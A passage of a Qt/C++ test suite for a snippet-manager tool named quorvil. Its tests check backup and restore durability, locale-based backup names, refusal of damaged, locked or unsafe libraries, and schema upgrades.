        "strace -f -e trace=openat,unlink,fsync,fdatasync,write -o '%1' \"$Q\" restore --yes '%2'")
                              .arg(trace, backup));
    QVERIFY2(run.status == 0, run.err.constData());
    const QStringList lines = QString::fromUtf8(FileBytes(trace)).split('\n');
    // SQLite's rollback journal sits beside the library under its name with "-journal" added.
    // Removing it successfully is the moment the transaction counts as committed.
    const QString journal = "unlink(\"" + libraryPath() + "-journal\") = 0";
    const QString folder = "openat(AT_FDCWD, \"" + dataFolder() + "\", ";
    qsizetype removed = -1, reported = -1;
    for (qsizetype i = 0; i < lines.size(); ++i) {
      // Each match overwrites the one before, so `removed` ends up at the last removal of the
      // journal, the one nearest to the report.
      if (lines[i].contains(journal)) removed = i;
      if (lines[i].contains("write(1, \"Database restored")) reported = i;
    }
    QVERIFY2(removed >= 0 && reported > removed, qPrintable(lines.join('\n')));
    bool folderSynced = false;
    QString descriptor;
    // Only the lines between the commit and the report count. A folder opened earlier does not
    // help, as its sync would not cover the removal.
    for (qsizetype i = removed + 1; i < reported; ++i) {
      // The number a call returned stands after the last "= ". From a line ending in "= 5" the
      // descriptor is "5", and a later "fsync(5)" is then the sync of the folder.
      if (lines[i].contains(folder)) descriptor = lines[i].section("= ", -1).trimmed();
      if (!descriptor.isEmpty() && (lines[i].contains("fsync(" + descriptor + ")") ||
                                    lines[i].contains("fdatasync(" + descriptor + ")")))
        folderSynced = true;
    }
    QVERIFY2(folderSynced, qPrintable(lines.mid(removed, reported - removed + 1).join('\n')));
    QCOMPARE(quorvil({"list", "after the backup"}).out, QByteArray());
  }

  // The hidden copies a restore or backup killed with SIGKILL half way leaves (whole copies
  // of the library) are gone after the next one starts.
  void killedRestoreLeavesNoCopyBehind() {
    // Large enough that the restore takes a while to kill it in.
    {
      SnippetDatabase db;
      QVERIFY(Open(db, libraryPath()));
      // The recursive query makes the numbers 1 to 60,000 in one statement. The random text keeps
      // the rows apart, as a command must be unique, and gives the file its size.
      QVERIFY(Execute(db, "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 60000) "
                          "INSERT INTO commands (command, description, category, notes, favorite) "
                          "SELECT 'echo number ' || i || ' ' || hex(randomblob(60)), 'd', 'Other', '', 0 FROM n"));
      Close(db);
    }
    const QString backup = home_.path() + "/Quorvil_Backup_01012026.db";
    QFile::remove(backup);
    QCOMPARE(quorvil({"backup", backup}).status, 0);
    // Killed just after the copies were made: a stop at the first write of the copy into
    // the library, where the copy of the replaced library and the scratch copy exist.
    const QString script = QStringLiteral(
        "\"$Q\" restore --yes '%1' & pid=$!; "
        "for i in $(seq 1 2000); do ls -a \"$HOME\" \"$HOME\"/.local/share | grep -q 'partial-' && break; sleep 0.001; done; "
        "kill -9 $pid; wait $pid 2>/dev/null; "
        "ls -a \"$HOME\" \"$HOME\"/.local/share | grep -c 'partial-'").arg(backup);
    // The script starts the restore in the background, looks about every millisecond for a name
    // with "partial-" and kills the program as soon as one shows. Its only output is the number of
    // such names left.
    const Run killed = shell(script);
    // Without a copy left behind the rest would prove nothing, so a kill that came too late fails
    // the test here.
    QVERIFY2(killed.out.trimmed().toInt() > 0, "the kill came too late to leave a copy");
    QTest::qWait(1100);  // the replaced library's name is dated to the second
    const Run next = quorvil({"restore", "--yes", backup});
    QCOMPARE(next.err, QByteArray());
    QCOMPARE(next.status, 0);
    // Both places are looked at, the home folder and the data folder. The names begin with a dot,
    // so they are listed only with the Hidden filter.
    QCOMPARE(QDir(home_.path()).entryList({".*partial-*"}, QDir::Files | QDir::Hidden), QStringList());
    QCOMPARE(QDir(dataFolder()).entryList({".*partial-*"}, QDir::Files | QDir::Hidden), QStringList());
  }

  // The menu's name and place: the home folder, the date as the locale writes dates, which
  // is LC_TIME's locale when LC_ALL leaves it be. A second one the same day is refused with
  // the reason and the way to write another.
  void backupByDefaultWhereTheMenuPutsIt_data() {
    // The locale goes to quorvil(), which sets LANG and LC_ALL to it. The environment comes after
    // that and can remove LC_ALL or add LC_TIME.
    QTest::addColumn<QString>("locale");  // LANG and LC_ALL
    QTest::addColumn<QStringList>("environment");
    QTest::addColumn<QString>("dateLocale");
    QTest::newRow("month first") << "en_US.UTF-8" << QStringList{} << "en_US";
    QTest::newRow("day first") << "de_DE.UTF-8" << QStringList{} << "de_DE";
    // "LC_ALL=" takes the overriding variable away, so LC_TIME decides the form of the date:
    // British although LANG is American.
    QTest::newRow("LC_TIME over LANG")
        << "en_US.UTF-8" << QStringList{"LC_ALL=", "LC_TIME=en_GB.UTF-8", "LC_MESSAGES=en_US.UTF-8"}
        << "en_GB";
    QTest::newRow("LANG alone") << "en_US.UTF-8" << QStringList{"LC_ALL=", "LC_TIME="} << "en_US";
    // LC_ALL stays set here and goes before LC_TIME, so the date is written the American way.
    QTest::newRow("LC_ALL over LC_TIME")
        << "en_US.UTF-8" << QStringList{"LC_TIME=en_GB.UTF-8"} << "en_US";
  }
  void backupByDefaultWhereTheMenuPutsIt() {
    QFETCH(QString, locale);
    QFETCH(QStringList, environment);
    QFETCH(QString, dateLocale);
    // The name is worked out with the store's own function from the locale the row expects, so the
    // test checks which locale the program chose and not how a date is spelled.
    const QString expected =
        DefaultBackupPath(home_.path(), dateLocale, QDateTime::currentDateTime());
    const Run run = quorvil({"backup"}, locale, QString(), environment);
    QCOMPARE(run.err, QByteArray());
    QCOMPARE(run.status, 0);
    QCOMPARE(run.out, ("Database backed up to: " + expected + "\n").toUtf8());
    QVERIFY(QFileInfo(expected).size() > 0);
    const QByteArray first = FileBytes(expected);
    // The same command on the same day leads to the same name. The refusal must leave the first
    // backup as it was.
    const Run again = quorvil({"backup"}, locale, QString(), environment);
    QCOMPARE(again.status, 1);
    QCOMPARE(again.err, ("quorvil backup: today's backup " + expected +
                         " exists already, and a backup never replaces a file. To write "
                         "another, name its file: quorvil backup FILE\n").toUtf8());
    QCOMPARE(FileBytes(expected), first);
  }

  // The window started where no desktop can be reached: one line on why and what works, not
  // Qt's abort with its advice to reinstall.
  void windowWithoutADisplayIsOneLine() {
    // An empty folder as the runtime folder holds no Wayland socket to connect to. Removing
    // QT_QPA_PLATFORM undoes a setting of the test run, such as offscreen, that would let the
    // window start without a desktop.
    QTemporaryDir runtime;
    QVERIFY(runtime.isValid());
    const Run run = quorvil({}, "C.UTF-8", QString(),
                            {"QT_QPA_PLATFORM=", "XDG_RUNTIME_DIR=" + runtime.path()});
    QCOMPARE(run.status, 1);
    QCOMPARE(run.out, QByteArray());
    QCOMPARE(run.err, QByteArray("quorvil: the snippet window needs a desktop session (X11 or "
                                 "Wayland), and none was reached; from a terminal, \"quorvil "
                                 "list\", \"quorvil pick\" and \"quorvil add\" work without one "
                                 "(quorvil help)\n"));
  }

  void helpListsEverything() {
    const Run help = quorvil({"help"});
    const Run option = quorvil({"--help"});
    QCOMPARE(help.status, 0);
    QCOMPARE(option.status, 0);
    QCOMPARE(help.out, option.out);
    // Only the main words are looked for, so the help text can be rephrased freely as long as none
    // of these is dropped.
    for (const char* word : {"--toggle", "--quit", "--help", "--version", "list [TEXT]", "add COMMAND",
                             "pick [TEXT]", "export --csv", "backup [FILE]", "init bash|zsh|fish"})
      QVERIFY2(help.out.contains(word), word);
  }

  void initCodeIsValidShell_data() {
    // The second column is a piece of code that only this shell's binding holds, so code for the
    // wrong shell is noticed.
    QTest::addColumn<QString>("shell");
    QTest::addColumn<QByteArray>("binding");
    QTest::newRow("bash") << "bash" << QByteArray("bind -m emacs -x");
    QTest::newRow("zsh") << "zsh" << QByteArray("bindkey -M emacs");
    QTest::newRow("fish") << "fish" << QByteArray("bind $QUORVIL_PICK_KEY __quorvil_pick");
  }
  void initCodeIsValidShell() {
    QFETCH(QString, shell);
    QFETCH(QByteArray, binding);
    const Run run = quorvil({"init", shell});
    QCOMPARE(run.status, 0);
    QVERIFY(run.out.contains(binding));
    // The code names the program by its full path in quotes, so it works where the program is not
    // on the PATH. The "--" lets the typed text begin with a dash.
    QVERIFY(run.out.contains("'" QUORVIL_BINARY "' pick -- \"$query\""));
    QUORVIL_NEED_PROGRAM(shell);
    // With -n a shell reads the code without running it, so only its syntax is checked. The status
    // printed belongs to the last program of the pipe, the checking shell. The method is called
    // through `this` because the local `shell` hides it.
    const Run checked = this->shell(QString("\"$Q\" init %1 | %1 -n; echo status=$?").arg(shell));
    QCOMPARE(checked.err, QByteArray());
    QCOMPARE(checked.out, QByteArray("status=0\n"));
  }

  // Reading creates nothing: without a library the read subcommands say so.
  void missingLibrary_data() {
    QTest::addColumn<QStringList>("arguments");
    QTest::newRow("list") << QStringList{"list"};
    QTest::newRow("pick") << QStringList{"pick"};
    QTest::newRow("export") << QStringList{"export", "--csv", "-"};
    QTest::newRow("backup") << QStringList{"backup", "/tmp/never-made.db"};
  }
  void missingLibrary() {
    QFETCH(QStringList, arguments);
    // init() has just made a library, so it is removed again to get the state of a first start.
    reset();
    const Run run = quorvil(arguments);
    QCOMPARE(run.status, 1);
    QCOMPARE(run.out, QByteArray());
    QCOMPARE(run.err, ("quorvil " + arguments[0] + ": there is no library at " + libraryPath() +
                       " yet (add a snippet first with 'quorvil add' or in the window)\n")
                          .toUtf8());
    // Not even the folder may appear: a subcommand that reads must leave a home without a library
    // as it found it.
    QVERIFY(!QFileInfo::exists(dataFolder()));
    QVERIFY(!QFileInfo::exists("/tmp/never-made.db"));
  }

  // `quorvil` runs the window program for every start of the window: in its own process
  // (the same pid), with the arguments unchanged, found beside it (the build tree) or where
  // the package installs it. A stand-in window program writes what it was given.
  void frontHandsWindowStartsOver_data() {
    QTest::addColumn<QString>("windowFolder");  // relative to the folder of `quorvil`
    QTest::addColumn<QStringList>("arguments");
    // The path from the folder of `quorvil` to that of the window program in an installed package,
    // set by the build.
    const QString installed = QStringLiteral(QUORVIL_WINDOW_FOLDER_FROM_BIN);
    QTest::newRow("beside, no arguments") << "." << QStringList{};
    QTest::newRow("beside, --toggle") << "." << QStringList{"--toggle"};
    QTest::newRow("installed, --quit") << installed << QStringList{"--quit"};
    QTest::newRow("installed, --toggle twice") << installed << QStringList{"--toggle", "--toggle"};
  }
  void frontHandsWindowStartsOver() {
    QFETCH(QString, windowFolder);
    QFETCH(QStringList, arguments);
    QTemporaryDir root;
    // A small installation of its own is built: the program is copied into it, because it looks
    // for the window program relative to where it lies itself.
    const QString bin = root.path() + "/prefix/bin";
    const QString windowAt = QDir::cleanPath(bin + '/' + windowFolder) + "/quorvil-window";
    QVERIFY(QDir().mkpath(QFileInfo(windowAt).absolutePath()) && QDir().mkpath(bin));
    QVERIFY(QFile::copy(QUORVIL_BINARY, bin + "/quorvil"));
    QFile window(windowAt);
    QVERIFY(window.open(QIODevice::WriteOnly));
    window.write(R"sh(#!/bin/sh
printf '%s\n' "$$" "$QUORVIL_COMMAND_PATH"
printf '%s\0' "$@"
exit 7
)sh");
    // The file must be closed before it is run: this writes out the buffered text, and Linux can
    // refuse to run a file that is still open for writing.
    window.close();
    QVERIFY(window.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    QProcess process;
    process.start(bin + "/quorvil", arguments);
    QVERIFY(process.waitForStarted(30000));
    // Taken while the process is running, as QProcess forgets the number at its end. If the script
    // prints the same number, it has replaced the front in its process and was not started as a
    // child.
    const qint64 pid = process.processId();
    QVERIFY(process.waitForFinished(30000));
    QCOMPARE(process.readAllStandardError(), QByteArray());
    QCOMPARE(process.exitCode(), 7);
    QByteArray expected = QByteArray::number(pid) + '\n' +
                          QFileInfo(bin + "/quorvil").canonicalFilePath().toUtf8() + '\n';
    // For two times --toggle this adds "--toggle", NUL, "--toggle", NUL, so a dropped, merged or
    // reordered argument would show.
    for (const QString& argument : arguments) expected += argument.toUtf8() + '\0';
    if (arguments.isEmpty()) expected += '\0';  // printf runs its format once
    QCOMPARE(process.readAllStandardOutput(), expected);
  }

  // Without the window program the front says where it looked, on one line; the subcommands,
  // --help and --version still work, as they never need it.
  void frontWithoutTheWindowProgram() {
    QTemporaryDir root;
    const QString front = root.path() + "/quorvil";
    QVERIFY(QFile::copy(QUORVIL_BINARY, front));
    // The canonical path, because the temporary folder may itself be reached through a link and
    // the program names its real place.
    const QString folder = QFileInfo(front).canonicalPath();
    QProcess process;
    process.start(front, {"--toggle"});
    QVERIFY(process.waitForFinished(30000));
    QCOMPARE(process.exitCode(), 1);
    QCOMPARE(process.readAllStandardOutput(), QByteArray());
    QCOMPARE(process.readAllStandardError(),
             ("quorvil: the window program is missing: neither " + folder +
              "/quorvil-window nor " +
              QDir::cleanPath(folder + "/" QUORVIL_WINDOW_FOLDER_FROM_BIN "/quorvil-window") +
              " exists\n")
                 .toUtf8());
    // The same QProcess can be started again once it has finished. None of the three needs the
    // window program, so each must end with 0 and print something.
    for (const QStringList& arguments :
         {QStringList{"--version"}, QStringList{"--help"}, QStringList{"init", "bash"}}) {
      process.start(front, arguments);
      QVERIFY(process.waitForFinished(30000));
      QCOMPARE(process.exitCode(), 0);
      QVERIFY(!process.readAllStandardOutput().isEmpty());
    }
  }

  // The first `add` makes the folder and the file exactly as the window's start-up does.
  void addMakesTheLibraryAsTheWindowDoes() {
    reset();
    const Run run = quorvil({"add", "uname -a"});
    QCOMPARE(run.err, QByteArray());
    QCOMPARE(run.status, 0);
    QTemporaryDir other;
    SnippetDatabase window, cli;
    // The folder "deep" does not exist, so this also makes the folder, as the first `add` has to
    // do.
    QVERIFY(OpenOrCreateLibrary(window, other.path() + "/deep/.quorvil.db").ok);
    QVERIFY(Open(cli, libraryPath()));
    // Reads every table and index with the statement that made it. Sorting by name keeps the order
    // of creation out of the comparison.
    const auto schema = [](SnippetDatabase& db) {
      QStringList lines;
      Statement rows = Query(db, "SELECT type, name, sql FROM sqlite_master ORDER BY name");
      while (rows.NextRow()) lines << rows.ColumnText(0) + ' ' + rows.ColumnText(1) + ' ' + rows.ColumnText(2);
      return lines;
    };
    QCOMPARE(schema(cli), schema(window));
    Close(window);
    Close(cli);
  }

  void dataFolderFollowsXdg() {
    QTemporaryDir xdg;
    // The library goes directly into the folder XDG_DATA_HOME names, with no folder of its own in
    // between.
    QCOMPARE(quorvil({"add", "in xdg"}, "C.UTF-8", xdg.path()).status, 0);
    QVERIFY(QFileInfo(xdg.path() + "/.quorvil.db").size() > 0);
    // A relative XDG_DATA_HOME is ignored, as the window ignores it.
    const Run relative = quorvil({"list", "in xdg"}, "C.UTF-8", "relative/folder");
    QCOMPARE(relative.status, 0);
    // Falls back to the seeded library in the home folder, which exists but has no such snippet:
    // status 0 and an empty listing, not a complaint about a library that is not there.
    QCOMPARE(relative.out, QByteArray());
    QCOMPARE(quorvil({"list", "in xdg"}, "C.UTF-8", xdg.path()).out, QByteArray("in xdg\n"));
  }

  // A library that cannot be used: the cause on one line, nothing written anywhere.
  void unusableLibrary_data() {
    QTest::addColumn<QString>("kind");
    QTest::addColumn<QStringList>("arguments");
    // Four kinds of trouble times five subcommands make 20 rows. OUT stands for a file in the home
    // folder, whose path the test puts in.
    const QList<QStringList> subcommands = {{"list"}, {"add", "new one"}, {"export", "--csv", "OUT"},
                                            {"backup", "OUT"}, {"pick"}};
    for (const char* kind : {"folder", "damaged", "locked", "another user's"})
      for (const QStringList& arguments : subcommands)
        QTest::addRow("%s, %s", kind, qPrintable(arguments[0])) << QString(kind) << arguments;
  }
  void unusableLibrary() {
    QFETCH(QString, kind);
    QFETCH(QStringList, arguments);
    const QString out = home_.path() + "/out.file";
    QFile::remove(out);
    arguments.replaceInStrings("OUT", out);
    std::unique_ptr<ForeignLock> lock;
    QByteArray expected, before;
    if (kind == "folder") {
      QVERIFY(QFile::remove(libraryPath()));
      QVERIFY(QDir().mkpath(libraryPath()));
      expected = " is a folder, not a file\n";
    } else if (kind == "damaged") {
      QFile file(libraryPath());
      QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
      // 22 characters 200 times over make 4,400 bytes, more than the 100 bytes of an SQLite
      // header, so the file is refused for what it holds and not for being short.
      file.write(QByteArray("not a library at all. ").repeated(200));
      file.close();
      expected = " is damaged (file is not a database); quorvil export --csv FILE saves what can be "
                 "read, quorvil restore FILE puts a backup in its place\n";
    } else if (kind == "another user's") {
      // The owner of a file can be changed to someone else only by root, so without it this kind
      // cannot be set up.
      if (::getuid() != 0) QSKIP("giving a file to another user needs root");
      QCOMPARE(::chown(QFile::encodeName(libraryPath()).constData(), 65534, 65534), 0);
      expected = " belongs to another user (uid 65534), so it is not used\n";
    }
    // Read first: closing any handle on the file would drop this process's lock.
    before = FileBytes(libraryPath());
    if (kind == "locked") {
      // Held through `lock` for as long as the program runs. The 0.2 seconds in the message are
      // the 200 milliseconds quorvil() sets.
      lock = std::make_unique<ForeignLock>(libraryPath());
      expected = " is locked by another program (waited 0.2 s)\n";
    }
    const Run run = quorvil(arguments);
    // Let go before the file is read again below, and before the next row seeds a library at the
    // same path.
    lock.reset();
    QCOMPARE(run.status, 1);
    QCOMPARE(run.out, QByteArray());
    QCOMPARE(run.err, "quorvil " + arguments[0].toUtf8() + ": the library " + libraryPath().toUtf8() + expected);
    QVERIFY(FileBytes(libraryPath()) == before);
    QVERIFY(!QFileInfo::exists(out));
    if (kind == "folder") QDir(libraryPath()).removeRecursively();
  }

  // Under umask 0 the data folder is still made the user's alone; one that others can
  // write is refused by every subcommand with one line naming it.
  void dataFolderIsTheUsersAlone() {
    reset();
    const Run made = shell("umask 0; \"$Q\" add 'first one'");
    QCOMPARE(made.status, 0);
    // The same mask for group and others as in the export test. Umask 0 takes nothing away, so the
    // narrow rights can only come from the program itself.
    QCOMPARE(QFileInfo(dataFolder()).permissions() & 0x0077, QFile::Permissions());
    QCOMPARE(::chmod(QFile::encodeName(dataFolder()).constData(), 0777), 0);
    // One subcommand that reads and one that writes: both must refuse the folder with the same
    // words after their name.
    for (const QString subcommand : {"list", "add"}) {
      const Run run = quorvil({subcommand, "second"});
      QCOMPARE(run.status, 1);
      QCOMPARE(run.err, "quorvil " + subcommand.toUtf8() + ": the data folder " +
                            dataFolder().toUtf8() +
                            " can be written by other users, so it is not used (chmod go-w makes "
                            "it yours alone)\n");
    }
    QCOMPARE(::chmod(QFile::encodeName(dataFolder()).constData(), 0700), 0);
    // With the rights put right the library is used again, and "second" is not in it, so the
    // refused `add` had stored nothing.
    QCOMPARE(quorvil({"list"}).out, QByteArray("first one\n"));
  }

  // A library from before the pin column: reading brings it up to date as the window does,
  // also for the picker, which opens the library lightly first. Without a terminal (a
  // session of its own) the picker then ends at the point where it would draw.
  void olderLibraryIsBroughtUpToDate_data() {
    QTest::addColumn<QString>("script");
    QTest::addColumn<QByteArray>("out");
    QTest::addColumn<QByteArray>("err");
    QTest::newRow("list") << R"sh("$Q" list; echo "status=$?")sh" << QByteArray("old one\nstatus=0\n")
                          << QByteArray();
    QTest::newRow("pick") << R"sh(setsid -w "$Q" pick </dev/null; echo "status=$?")sh"
                          << QByteArray("status=1\n")
                          << QByteArray("quorvil pick: there is no terminal to show the picker on\n");
  }
  void olderLibraryIsBroughtUpToDate() {
    QFETCH(QString, script);
    reset();
    QVERIFY(QDir().mkpath(dataFolder()));
    // Makes an empty file for Open to work on. SQLite takes an empty file as a database without
    // tables.
    QVERIFY(QFile(libraryPath()).open(QIODevice::WriteOnly));
    {
      SnippetDatabase db;
      QVERIFY(Open(db, libraryPath()));
      // The table as it was without the favorite column. Nothing else is created, so whatever the
      // program needs beyond it must be added when it opens the library.
      QVERIFY(Execute(db, "CREATE TABLE commands ( id INTEGER PRIMARY KEY AUTOINCREMENT, command "
                          "TEXT NOT NULL UNIQUE, description TEXT NOT NULL, category TEXT, notes "
                          "TEXT, modification_date TIMESTAMP DEFAULT CURRENT_TIMESTAMP)"));
      QVERIFY(Execute(db, "INSERT INTO commands (command, description) VALUES ('old one', '')"));
      Close(db);
    }
    const Run run = shell(script);
    QTEST(run.out, "out");
    QTEST(run.err, "err");
    SnippetDatabase db;
    QVERIFY(Open(db, libraryPath()));
    // This statement would fail if the column had not been added. The old snippet must come out of
    // the change unpinned.
    Statement pinned = Query(db, "SELECT favorite FROM commands");
    QVERIFY(pinned && pinned.NextRow());
    QCOMPARE(pinned.ColumnInteger(0), 0);
    pinned.Finish();
    Close(db);
  }

  // list opens the library without the check of the whole file: damage in a page of the
  // table fails its read, with nothing printed; damage in an index it never reads leaves
  // what it prints whole.
  void listReadsTheTableAlone_data() {
    QTest::addColumn<QString>("damagedPart");
    QTest::addColumn<bool>("fails");
    QTest::newRow("a page of the table") << "commands" << true;
    QTest::newRow("an index list does not read") << "idx_search" << false;
  }
  void listReadsTheTableAlone() {
    QFETCH(QString, damagedPart);
    QFETCH(bool, fails);
    reset();
    int damagedPage = 0;
    // What `list` prints before the damage, kept only for the index row, where the output
    // afterwards must be the same.
    QByteArray whole;
    {
      SnippetDatabase db;
      QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
      // One transaction around 2,000 inserts saves a sync to disk for each of them.
      QVERIFY(Execute(db, "BEGIN"));
      for (int i = 0; i < 2000; ++i)
        QVERIFY(Execute(db, "INSERT INTO commands (command, description) VALUES (?1, 'd')",
                        {QString("echo %1 ").arg(i, 4, 10, QChar('0')) + QString(300, 'x')}));
      QVERIFY(Execute(db, "COMMIT"));
      // A leaf in the middle of the b-tree: the root of the table only points to it.
      Statement page = Query(db, "SELECT pageno FROM dbstat WHERE name = ?1 AND pagetype = "
                                 "'leaf' ORDER BY pageno LIMIT 1 OFFSET 20",
                             {damagedPart});
      QVERIFY(page && page.NextRow());
      // dbstat tells for each page of the file which table or index it belongs to. With more than
      // 300 characters a row, a page holds about a dozen rows, so there are well over 21 leaf
      // pages to choose from.
      damagedPage = page.ColumnInteger(0);
      page.Finish();
      Close(db);
    }
    if (!fails) whole = quorvil({"list"}).out;
    QFile file(libraryPath());
    QVERIFY(file.open(QIODevice::ReadWrite));
    // Pages are numbered from 1 and are 4,096 bytes long here, so page n starts at (n - 1) * 4096:
    // page 3, for example, at byte 8192.
    file.seek(qint64(damagedPage - 1) * 4096);
    file.write(QByteArray(4096, '\xff'));
    file.close();
    const Run run = quorvil({"list"});
    if (fails) {
      QCOMPARE(run.status, 1);
      // Rows read before the damaged page must not have been printed either; the listing comes
      // whole or not at all.
      QCOMPARE(run.out, QByteArray());
      QVERIFY2(run.err.startsWith("quorvil list: the library " + libraryPath().toUtf8() +
                                  " is damaged ("),
               run.err.constData());
    } else {
      QCOMPARE(run.status, 0);
      QCOMPARE(run.err, QByteArray());
      // One line for each snippet, as no command here holds a line break. The comparison with
      // `whole` then covers the order and the text.
      QCOMPARE(run.out.count('\n'), 2000);
      QVERIFY(run.out == whole);
    }
  }

  // The picker checks the whole file only once its first screen is out: damage inside the
  // file ends it there, with the terminal restored, one line on stderr and nothing chosen.
  void pickerFindsDamageAfterItsFirstScreen() {
    reset();
    int searchIndexRoot = 0;
    {
      SnippetDatabase db;
      QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
      QVERIFY(Execute(db, "BEGIN"));
      for (int i = 0; i < 2000; ++i)
        QVERIFY(Execute(db, "INSERT INTO commands (command, description) VALUES (?1, 'd')",
                        {QString("echo %1 ").arg(i) + QString(300, 'x')}));
      QVERIFY(Execute(db, "COMMIT"));
      // The root page of the index, the page a reading of the index starts from.
      Statement root = Query(db, "SELECT rootpage FROM sqlite_master WHERE name = 'idx_search'");
      QVERIFY(root && root.NextRow());
      searchIndexRoot = root.ColumnInteger(0);
      root.Finish();
      Close(db);
    }
    // An index the picker's reading never touches, which only the check of the whole file
    // reads.
    QFile file(libraryPath());
    QVERIFY(file.open(QIODevice::ReadWrite));
    // Page 1 begins with the header of the database itself; damage there would be found on
    // opening, before any screen is drawn.
    QVERIFY(searchIndexRoot > 1);
    // The first 8 bytes of the page stay, among them its type and its number of cells. The 200
    // bytes behind them, where the pointers to its entries begin, are overwritten, so the page
    // still looks like part of an index but leads nowhere.
    file.seek(qint64(searchIndexRoot - 1) * 4096 + 8);
    file.write(QByteArray(200, '\xff'));
    file.close();
    const QByteArray out = (home_.path() + "/pick.out").toLocal8Bit();
    const QByteArray err = (home_.path() + "/pick.err").toLocal8Bit();
    const QByteArray homePath = home_.path().toLocal8Bit();
    int terminal = -1;
    struct winsize size = {24, 80, 0, 0};
    // Set up like pickInTerminal, but no key is typed: the picker has to end because of what it
    // finds, not because of a choice.
    const pid_t child = forkpty(&terminal, nullptr, nullptr, &size);
    QVERIFY(child >= 0);
    if (child == 0) {
      setenv("HOME", homePath.constData(), 1);
      unsetenv("XDG_DATA_HOME");
      setenv("TERM", "xterm-256color", 1);
      setenv("LC_ALL", "C.UTF-8", 1);
      dup2(open(out.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDOUT_FILENO);
      dup2(open(err.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDERR_FILENO);
      execl(QUORVIL_BINARY, "quorvil", "pick", static_cast<char*>(nullptr));
      _exit(127);
    }
    // The picker ends by itself; everything it drew is read until the terminal closes.
    QByteArray screen;
    char buffer[65536];
    for (;;) {
      pollfd wait = {terminal, POLLIN, 0};
      if (poll(&wait, 1, 30000) <= 0) break;
      const ssize_t got = read(terminal, buffer, sizeof buffer);
      if (got <= 0) break;
      screen.append(buffer, got);
    }
    int status = 0;
    QCOMPARE(waitpid(child, &status, 0), child);
    close(terminal);
    QVERIFY(WIFEXITED(status));
    QCOMPARE(WEXITSTATUS(status), 1);
    // The footer proves that the first screen was complete. Leaving the alternate screen, the
    // sequence looked for next, must come after it, so the message on standard error does not get
    // lost in the picker's drawing.
    const qsizetype drawn = screen.indexOf("Enter: choose");
    QVERIFY2(drawn >= 0, "no first screen");
    QVERIFY2(screen.indexOf("\x1b[?1049l", drawn) > drawn, "the terminal was not restored");
    QCOMPARE(FileBytes(QString::fromLocal8Bit(out)), QByteArray());
    const QByteArray error = FileBytes(QString::fromLocal8Bit(err));
    QVERIFY2(error.startsWith("quorvil pick: the library " + libraryPath().toUtf8() +
                              " is damaged ("),
             error.constData());
    QCOMPARE(error.count('\n'), 1);
  }

  // A home folder of "/" (a service account, a broken login) names the library's path
  // once, without a doubled slash.
  void pathsAreNamedClean() {
    // The real root folder is looked at here, so a machine that has a library there cannot run
    // this case.
    if (QFileInfo::exists("/.local/share/.quorvil.db")) QSKIP("this machine has a library at /");
    const Run run = shell("HOME=/ \"$Q\" list");
    QCOMPARE(run.status, 1);
    QCOMPARE(run.err, QByteArray("quorvil list: there is no library at /.local/share/.quorvil.db "
                                 "yet (add a snippet first with 'quorvil add' or in the window)\n"));
  }

  // A damaged library is rescued from the command line as from the window: export reads
  // every snippet it can and says the library is damaged; the other subcommands refuse it
  // and say how to rescue it.
  void exportRescuesADamagedLibrary() {
    reset();
    int searchIndexRoot = 0;
    {
      SnippetDatabase db;
      QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
      QVERIFY(Execute(db, "BEGIN"));
      for (int i = 0; i < 2000; ++i)
        QVERIFY(Execute(db, "INSERT INTO commands (command, description) VALUES (?1, 'd')",
                        {QString("echo %1 ").arg(i) + QString(300, 'x')}));
      QVERIFY(Execute(db, "COMMIT"));
      Statement root = Query(db, "SELECT rootpage FROM sqlite_master WHERE name = 'idx_search'");
      QVERIFY(root && root.NextRow());
      searchIndexRoot = root.ColumnInteger(0);
      root.Finish();
      Close(db);
    }
    QFile file(libraryPath());
    QVERIFY(file.open(QIODevice::ReadWrite));
    // The same damage as in the picker's test: the index is broken while the pages of the table
    // stay whole.
    file.seek(qint64(searchIndexRoot - 1) * 4096 + 8);
    file.write(QByteArray(200, '\xff'));
    file.close();
    const QByteArray before = FileBytes(libraryPath());
    const QString out = home_.path() + "/rescued.csv";
    QFile::remove(out);
    const Run run = quorvil({"export", "--csv", out});
    QCOMPARE(run.status, 0);
    // The status is 0 as the export was made, yet the damage is still reported on standard error.
    QCOMPARE(run.err, "quorvil export: the library " + libraryPath().toUtf8() +
                          " is damaged; every snippet that could be read was exported (import the "
                          "export into a new library, or restore a backup)\n");
    // Each record has the command after its number, so ",echo " occurs once for each snippet; all
    // 2,000 came through, since only the index was hit.
    QCOMPARE(FileBytes(out).count(",echo "), 2000);
    QVERIFY(FileBytes(libraryPath()) == before);  // read, never written
    const Run refused = quorvil({"add", "new"});
    QCOMPARE(refused.status, 1);
    QVERIFY2(refused.err.contains("quorvil export --csv FILE saves what can be read"),
             refused.err.constData());
  }

  // The picker's first screen sorts the ids alone: that must be the window's order, also
  // for snippets of equal dates (an import stamps them alike), pins, ids out of the order
  // of insertion, and a library too large for SQLite to sort in memory.
  void firstRowsAreTheWindowsOrder() {
    reset();
    SnippetDatabase db;
    QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
    QVERIFY(Execute(db, "BEGIN"));
    // Three dates shared by 4,000 snippets leave over 1,300 with the same time, so the rule for
    // ties is used all the time. The numbers 0, 997, 1994, 2991 and 3988 are pinned, and lengths
    // vary with the row.
    for (int i = 0; i < 4000; ++i) {
      QVERIFY(Execute(db,
                      "INSERT INTO commands (command, description, notes, modification_date, "
                      "favorite) VALUES (?1, 'd', ?2, ?3, ?4)",
                      {QString("cmd %1 ").arg(i) + QString(200 + i % 700, 'x'),
                       QString(i % 1000, 'n'), QString("2024-01-0%1 10:00:00").arg(1 + i % 3),
                       i % 997 == 0 ? 1 : 0}));
    }
    // Leaves gaps: 571 of the 4,000 ids are multiples of 7, so 3,429 snippets remain, above the
    // 3,000 checked below.
    QVERIFY(Execute(db, "DELETE FROM commands WHERE id % 7 = 0"));
    // Moves a fifth of the snippets to ids above 100,000, out of reach of the others, so that an
    // order by id and one by insertion are no longer the same.
    QVERIFY(Execute(db, "UPDATE commands SET id = id + 100000 WHERE id % 5 = 0"));
